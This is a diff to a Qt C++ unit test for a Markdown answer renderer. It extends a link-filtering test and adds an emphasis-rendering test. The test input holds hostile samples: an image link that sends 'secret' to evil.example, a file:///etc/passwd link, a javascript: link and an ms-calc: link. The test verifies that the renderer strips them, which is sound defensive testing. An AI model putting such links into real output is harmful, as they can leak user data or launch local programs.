@@ -46,7 +46,7 @@ private Q_SLOTS:
         QTextDocument answer;
         readAnswer(answer,
                    "![a *cat*](http://evil.example/?said=secret) <img src='http://evil.example/'> ![][x]\n\n"
-                   "[local](file:///etc/passwd) [script](javascript:alert(1)) [program](ms-calc:) [web](https://tavu.example/a)\n\n"
+                   "[local](file:///etc/passwd) [script](javascript:alert(1)) [program](ms-calc:) [web](https://tavu.example/a) [`code`](https://tavu.example/b)\n\n"
                    "[x]: http://evil.example/x.png",
                    style());
         QStringList links;
@@ -57,9 +57,21 @@ private Q_SLOTS:
                     links << each.fragment().charFormat().anchorHref();
             }
         }
-        QCOMPARE(links, QStringList("https://tavu.example/a"));
+        QCOMPARE(links, (QStringList{"https://tavu.example/a", "https://tavu.example/b"}));
         const QString text = answer.toPlainText();
         QVERIFY2(text.contains("cat") && text.contains("<img src") && text.contains("local script program"), qPrintable(text));
+    }
+
+    void readsBothKindsOfEmphasis()
+    {
+        QTextDocument answer;
+        readAnswer(answer, "*a* _b_ **c** __d__", style());
+        QString looks;
+        for (auto each = answer.begin().begin(); !each.atEnd(); ++each) {
+            const QFont font = each.fragment().charFormat().font();
+            looks += font.underline() ? "u" : font.bold() ? "b" : font.italic() ? "i" : " ";
+        }
+        QCOMPARE(looks, "i i b b");
     }
 
     // In an Arabic answer all stands from right to left, but an English sentence in it keeps its order, and code its side.
